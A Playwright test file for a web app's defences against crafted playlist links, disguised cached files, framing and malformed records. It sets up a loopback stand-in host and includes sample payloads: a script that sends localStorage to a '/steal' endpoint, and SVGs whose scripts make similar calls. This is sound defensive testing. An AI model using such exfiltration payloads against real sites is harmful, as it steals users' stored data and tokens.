/*
 * Feeds the app content it should refuse or survive, and checks both what the user sees and what
 * leaves the page. Small HTTP servers on free loopback ports play the outside sites; one of them
 * records every request, so an empty list of `/steal` calls shows that no planted script reported
 * back. Other tests alter the feed reply, open screens with malformed records through the `__vanu`
 * hook, or put a throwing record into the player store. The cache tests need the service worker in
 * control again after a page load, since it answers for `/vanu-cache/`.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test, type Page } from '@playwright/test';

import { api, signIn } from './auth';
import { screenshot } from './helpers';

type Hook = {
  navigation: { push(path: string, params?: Record<string, unknown>): void };
  stores: { playerStore: { setState(s: Record<string, unknown>): void } };
};
type Win = Window & { __vanu: Hook };

const workerInControl = (page: Page) => page.waitForFunction(() => navigator.serviceWorker?.controller != null);
const push = (page: Page, path: string, params: Record<string, unknown>) =>
  page.evaluate(({ path, params }) => (window as unknown as Win).__vanu.navigation.push(path, params), {
    path,
    params,
  });

/** Opens an address as a page, as a link would; the status it was answered with. */
async function openAsPage(page: Page, path: string): Promise<number> {
  // Waiting starts before the navigation, and the status is taken from this response because
  // `goto` itself may reject on an empty error answer.
  const answered = page.waitForResponse((r) => new URL(r.url()).pathname === path);
  // An empty error answer is no page to show: the browser says so instead of loading one.
  await page.goto(path).catch(() => undefined);
  const status = (await answered).status();
  // The browser may still be moving to its own error page after `goto` has rejected. Waiting for
  // either final address keeps that move from cutting into the next navigation.
  await expect.poll(() => page.url()).toMatch(/^chrome-error:|\/vanu-cache\//);
  await page.waitForLoadState('load');
  return status;
}

/** Every address of the downloads' cache that is stored. */
const storedFiles = (page: Page) =>
  page.evaluate(async () => (await (await caches.open('vanu-files')).keys()).map((r) => new URL(r.url).pathname));

/**
 * A host of the outside world on another loopback port: its "track" is a page whose script posts
 * whatever it can read to the host; its covers a true PNG and an SVG with a script. It allows any
 * origin, as a hostile host would.
 */
async function outsideHost() {
  // Paths are recorded before the answer is chosen, so a `/steal` request counts even though it
  // gets the 404 below.
  const seen: string[] = [];
  // The handler uses `port()`, which is defined further down. That works because no request can
  // arrive before `listen` has finished and the function exists.
  const server = http.createServer((req, res) => {
    seen.push(req.url ?? '');
    res.setHeader('Access-Control-Allow-Origin', '*');
    if (req.url?.startsWith('/track')) {
      res.setHeader('Content-Type', 'text/html');
      res.end(
        `<!doctype html><script>fetch("http://" + location.hostname + ":${port()}/steal?" + encodeURIComponent(JSON.stringify(localStorage)))</script>`,
      );
    } else if (req.url?.startsWith('/cover.png')) {
      // This branch has to come before the shorter `/cover` prefix, which would also match the
      // PNG's path and answer it with the SVG.
      res.setHeader('Content-Type', 'image/png');
      res.end(
        Buffer.from(
          '89504e470d0a1a0a0000000d49484452000000010000000108020000009077' +
            '53de0000000c4944415408d763f8ffff3f0005fe02fea7d6a48a0000000049454e44ae426082',
          'hex',
        ),
      );
    } else if (req.url?.startsWith('/cover')) {
      res.setHeader('Content-Type', 'image/svg+xml');
      res.end(
        `<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("http://127.0.0.1:${port()}/steal?svg")</script></svg>`,
      );
    } else {
      res.statusCode = 404;
      res.end();
    }
  });
  // Port 0 lets the system pick a free port, so parallel runs do not collide; the real number is
  // known after listening.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const port = () => (server.address() as AddressInfo).port;
  return { origin: `http://127.0.0.1:${port()}`, seen, close: () => new Promise((r) => server.close(r)) };
}

/**
 * Presses Download until the download fails: on a busy machine the first press can come before the
 * screen knows it is online, and is then answered with the offline notice instead.
 */
async function downloadFails(page: Page) {
  // The whole block is retried, so the button may be pressed more than once. Callers can therefore
  // rely on a lower bound for the number of requests, not on an exact count.
  await expect(async () => {
    await page.getByTestId('play-detail-download').click();
    await expect(page.getByText('下载失败')).toBeVisible({ timeout: 6_000 });
  }).toPass({ timeout: 30_000 });
}

test('a crafted link to a track of an outside host ends with nothing stored and nothing sent', async ({ page }) => {
  // Two downloads are driven to failure here, and each may take up to 30 s.
  test.setTimeout(90_000);
  const host = await outsideHost();
  try {
    await signIn(page, { language: 'en' });
    await expect(page.getByTestId('home-screen')).toBeVisible();
    await workerInControl(page);
    const crafted = {
      id: 777,
      title_en: 'Free beats',
      cover_image: `${host.origin}/cover.png`,
      music_list: [{ id: 770001, name: 'Beat', music_address_2: `${host.origin}/track.mp3`, source_duration: 3000 }],
    };
    // The whole playlist travels in the address, as it would in a link somebody sends.
    await page.goto(`/pages/playDetail?playlist_id=777&playData=${encodeURIComponent(JSON.stringify(crafted))}`);
    await expect(page.getByTestId('play-detail')).toBeVisible();
    await workerInControl(page);
    await downloadFails(page);
    // The cover is a picture and stays for a later attempt; the page posing as a track is not kept.
    expect(host.seen.filter((u) => u === '/track.mp3').length).toBeGreaterThanOrEqual(2);
    // Exact equality matters: the cover is there, and `770001.mp3` is not.
    expect(await storedFiles(page)).toEqual(['/vanu-cache/777.png']);
    // `getItem` gives null for a key that does not exist, so the failed playlist was not written
    // to the list of downloads at all.
    expect(await page.evaluate(() => localStorage.getItem('kv:downloadList'))).toBeNull();

    // A cover that is an SVG is not kept either.
    const svg = { ...crafted, id: 778, cover_image: `${host.origin}/cover.svg` };
    await page.goto(`/pages/playDetail?playlist_id=778&playData=${encodeURIComponent(JSON.stringify(svg))}`);
    await expect(page.getByTestId('play-detail')).toBeVisible();
    await workerInControl(page);
    await downloadFails(page);
    expect(host.seen).toContain('/cover.svg');
    // The list is unchanged from the first attempt: 777's cover is still kept and no `778.png` was
    // added.
    expect(await storedFiles(page)).toEqual(['/vanu-cache/777.png']);

    // The second link of the chain opens what the first would have stored.
    expect(await openAsPage(page, '/vanu-cache/770001.mp3')).toBe(404);
    // Files an older build stored are answered by the same rule: the page and the SVG by nothing,
    // the sound as sound, each with nosniff and a sandbox.
    await page.goto('/');
    await workerInControl(page);
    const answers = await page.evaluate(async (origin) => {
      // Writing straight into the cache goes around the checks made while downloading, so what
      // follows tests the answering side alone.
      const cache = await caches.open('vanu-files');
      const put = (name: string, body: BlobPart, type: string) =>
        cache.put(
          `${location.origin}/vanu-cache/${name}`,
          new Response(new Blob([body]), { headers: { 'Content-Type': type } }),
        );
      await put('770002.mp3', `<script>fetch("${origin}/steal?old")</script>`, 'text/html');
      await put(
        '770003.png',
        `<svg xmlns="http://www.w3.org/2000/svg" onload="fetch('${origin}/steal?svg')"/>`,
        'image/svg+xml',
      );
      // The bytes start like a WAV file while the stored type says HTML. The expected answer is
      // `audio/wav`, so the type has to follow from the content and not from the stored header.
      await put(
        '770004.mp3',
        new Uint8Array([...new TextEncoder().encode('RIFF\0\0\0\0WAVEfmt '), ...new Array(64).fill(128)]),
        'text/html',
      );
      const out: Record<string, unknown> = {};
      for (const name of ['770002.mp3', '770003.png', '770004.mp3']) {
        const r = await fetch(`/vanu-cache/${name}`);
        out[name] = [
          r.status,
          r.headers.get('Content-Type'),
          r.headers.get('X-Content-Type-Options'),
          r.headers.get('Content-Security-Policy'),
        ];
      }
      return out;
    }, host.origin);
    expect(answers).toEqual({
      '770002.mp3': [404, 'text/plain', 'nosniff', 'sandbox'],
      '770003.png': [404, 'text/plain', 'nosniff', 'sandbox'],
      '770004.mp3': [200, 'audio/wav', 'nosniff', 'sandbox'],
    });
    // Fetching the files ran nothing in them; a script in a stored document could run once it is
    // opened as a page, so the two refused files are also navigated to.
    for (const name of ['770002.mp3', '770003.png']) expect(await openAsPage(page, `/vanu-cache/${name}`)).toBe(404);
    // Gives a script that did run time to reach the host before its log is read.
    await page.waitForTimeout(500);
    expect(host.seen.filter((u) => u.startsWith('/steal'))).toEqual([]);
  } finally {
    // Runs after a failed check too, so the server does not outlive the test.
    await host.close();
  }
});

test('the page goes out with the policy it declares, and no framing: own scripts only, no plugins, web frames only', async ({
  page,
}) => {
  const reply = await page.goto('/');
  // The expected header is built from the page's own meta tag, so the two cannot drift apart
  // without failing here.
  const declared = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // a meta policy cannot forbid framing: the header carries that on top of what the page declares
  expect(reply?.headers()['content-security-policy']).toBe(`${declared}; frame-ancestors 'none'`);
  expect(reply?.headers()['x-frame-options']).toBe('DENY');
  expect(declared).toContain("script-src 'self'");
  expect(declared).toContain("object-src 'none'");
  expect(declared).toContain('frame-src http: https:');
  // An inline script put in the page runs nothing.
  const ran = await page.evaluate(async () => {
    // An inline script that the policy allows would run as soon as it is attached. The flag is
    // read back as a strict boolean, so a script that did not run gives false and not undefined.
    const s = document.createElement('script');
    s.textContent = 'window.__inlineRan = true';
    document.head.append(s);
    await new Promise((r) => setTimeout(r, 100));
    return (window as unknown as { __inlineRan?: boolean }).__inlineRan === true;
  });
  expect(ran).toBe(false);
});

test('a page of another site cannot frame the signed-in app', async ({ page, baseURL }) => {
  await signIn(page);
  const framer = http.createServer((_req, res) => {
    res.setHeader('Content-Type', 'text/html');
    // The framing page sits on another port, which makes it another origin for the browser.
    res.end(`<!doctype html><iframe id="app" src="${baseURL}/" style="width:390px;height:844px"></iframe>`);
  });
  await new Promise<void>((resolve) => framer.listen(0, '127.0.0.1', resolve));
  try {
    // Listening starts before the page opens. A wait that ends without a matching message becomes
    // null, since the verdict rests on the element count below and not on the browser's wording.
    const refused = page
      .waitForEvent('console', (m) => /frame-ancestors|X-Frame-Options|refused to display/i.test(m.text()))
      .catch(() => null);
    await page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`);
    await refused;
    // Leaves the app a second to draw inside the frame, had it been let in; counting at once could
    // find nothing merely because it was early.
    await page.waitForTimeout(1000);
    const frame = page.frames().find((f) => f !== page.mainFrame());
    // the refused frame holds the browser's error page, never the app
    const drawn = await frame
      ?.locator('[data-testid="tab-bar"], #root *')
      .count()
      .catch(() => 0);
    expect(drawn ?? 0).toBe(0);
    await screenshot(page, 'framed-refused');
  } finally {
    await new Promise((r) => framer.close(r));
  }
});

for (const [language, theme] of [
  ['en', 'light'],
  ['zh', 'dark'],
] as const) {
  test(`the home feed with a null item and a title object draws the other cards (${language}, ${theme})`, async ({
    page,
  }) => {
    // Filled by the route handler with the ids as the server sent them, in order, so the checks
    // can still name the card whose item is replaced by null.
    const ids: number[] = [];
    // Registered before signing in, so the feed's first request already passes through it.
    await page.route('**/api/playlist/list?**', async (route) => {
      const response = await route.fetch();
      const json = await response.json();
      const list = json.data.list as Record<string, unknown>[];
      // Must come before the two replacements: afterwards `list[1]` is null, and reading its id
      // would throw.
      ids.push(...list.map((p) => Number(p.id)));
      list[1] = null as unknown as Record<string, unknown>;
      list[2] = { ...list[2], title_cn: { text: '标题' }, title_en: { text: 'Title' } };
      // Passing the fetched response along keeps its status and headers, and just the body is
      // replaced.
      await route.fulfill({ response, json });
    });
    await signIn(page, { language, theme });
    await expect(page.getByTestId('home-screen')).toBeVisible();
    // The checks read up to `ids[3]`, so at least four ids must have arrived.
    await expect.poll(() => ids.length).toBeGreaterThan(3);
    await expect(page.getByTestId(`sport-card-${ids[0]}`)).toBeVisible();
    await expect(page.getByTestId(`sport-card-${ids[2]}`)).toBeVisible();
    await expect(page.getByTestId(`sport-card-${ids[3]}`)).toBeAttached();
    await expect(page.getByTestId(`sport-card-${ids[1]}`)).toHaveCount(0);
    await screenshot(page, `hostile-home-feed-${language}-${theme}`);
  });

  test(`a screen made to throw shows its failed view with back, and the app goes on (${language}, ${theme})`, async ({
    page,
  }) => {
    const errors: string[] = [];
    // The console is watched because the failure is expected to be caught and logged by the app,
    // not to surface as an uncaught page error.
    page.on('console', (m) => m.type() === 'error' && errors.push(m.text()));
    await signIn(page, { language, theme });
    await expect(page.getByTestId('home-screen')).toBeVisible();
    await push(page, '/pages/sportDes', {
      playData: JSON.stringify({ id: 1, title_en: 'Run', title_cn: '跑' }),
      isFromDownload: '0',
    });
    await expect(page.getByTestId('sportDes-title')).toBeVisible();
    // A record no check foresaw: reading it throws while the intro draws.
    await page.evaluate(() =>
      (window as unknown as Win).__vanu.stores.playerStore.setState({
        playListInfo: Object.defineProperty({ id: 1 }, 'isPreview', {
          // The getter is created inside the page because a function cannot be passed through
          // `evaluate`. A property defined this way is not enumerable, so copying the record by
          // spread skips it; a direct read of `isPreview` is what throws.
          get() {
            throw new Error('a record no check foresaw');
          },
        }),
      }),
    );
    await expect(page.getByTestId('route-failed')).toBeVisible();
    await expect(page.getByText(language === 'en' ? 'An unknown error occurred' : '发生未知错误')).toBeVisible();
    expect(errors.some((e) => e.includes('A screen failed to draw'))).toBe(true);
    await screenshot(page, `hostile-failed-view-${language}-${theme}`);
    // The throwing record is taken out of the store before going back, so it cannot break whatever
    // is drawn next.
    await page.evaluate(() => (window as unknown as Win).__vanu.stores.playerStore.setState({ playListInfo: {} }));
    await page.getByTestId('top-tab-back').click();
    await expect(page.getByTestId('home-screen')).toBeVisible();
    await expect(page.getByTestId('route-failed')).toHaveCount(0);
  });

  test(`the intro screen opened with a title object draws as for a missing title (${language}, ${theme})`, async ({
    page,
  }) => {
    await signIn(page, { language, theme });
    await expect(page.getByTestId('home-screen')).toBeVisible();
    const playData = {
      id: 1,
      title_en: { text: 'Run' },
      title_cn: ['跑'],
      cover_image: 7,
      duration: 60000,
      sport_list: [null, { id: 1, calorie: 8, tag_list: [{ title_en: 5 }] }],
    };
    // The record is valid JSON with values of the wrong kind: an object and an array as titles, a
    // number as cover, and a null entry in the sport list. Parsing succeeds, so the screen has to
    // cope with each value by itself.
    await push(page, '/pages/sportDes', { playData: JSON.stringify(playData), isFromDownload: '0' });
    // In English the placeholder text stands in for the unusable title, while in Chinese the title
    // stays empty.
    await expect(page.getByTestId('sportDes-title')).toHaveText(language === 'en' ? 'Loading...' : '');
    await screenshot(page, `hostile-intro-${language}-${theme}`);
  });
}

test('the play screen with three tracks that answer 404 stops its spinner and shows play', async ({ page }) => {
  test.setTimeout(60_000);
  const me = await signIn(page, { language: 'en' });
  await expect(page.getByTestId('home-screen')).toBeVisible();
  const origin = new URL(page.url()).origin;
  expect((await api(page, me.token).get('/api/playlist/info?playlist_id=9001')).code).toBe(200);
  // The ids run from 990101 to 990103, and each address ends in its track's id. All three fail, so
  // there is no playable track to move on to.
  const gone = {
    id: 9901,
    title_en: 'Gone',
    music_list: [1, 2, 3].map((n) => ({
      id: 990100 + n,
      name: `Gone ${n}`,
      music_address_2: `${origin}/media/track/99010${n}`,
      source_duration: 3000,
    })),
  };
  await push(page, '/pages/playDetail', { playlist_id: 9901, playData: JSON.stringify(gone) });
  await expect(page.getByTestId('play-detail')).toBeVisible();
  const play = page.getByTestId('play-detail-play');
  // The long limit leaves time for the player to work through the failing tracks before it gives
  // up.
  await expect(page.getByTestId('play-detail-track-loading')).toHaveCount(0, { timeout: 30_000 });
  await expect(play).toHaveAccessibleName('play');
  await expect(play).toBeEnabled();
  // and it stays so
  await page.waitForTimeout(2000);
  // A count of zero also holds in a short gap between two attempts, so this second look, two
  // seconds later, shows that loading has not started again.
  await expect(page.getByTestId('play-detail-track-loading')).toHaveCount(0);
  await screenshot(page, 'hostile-play-404');
});
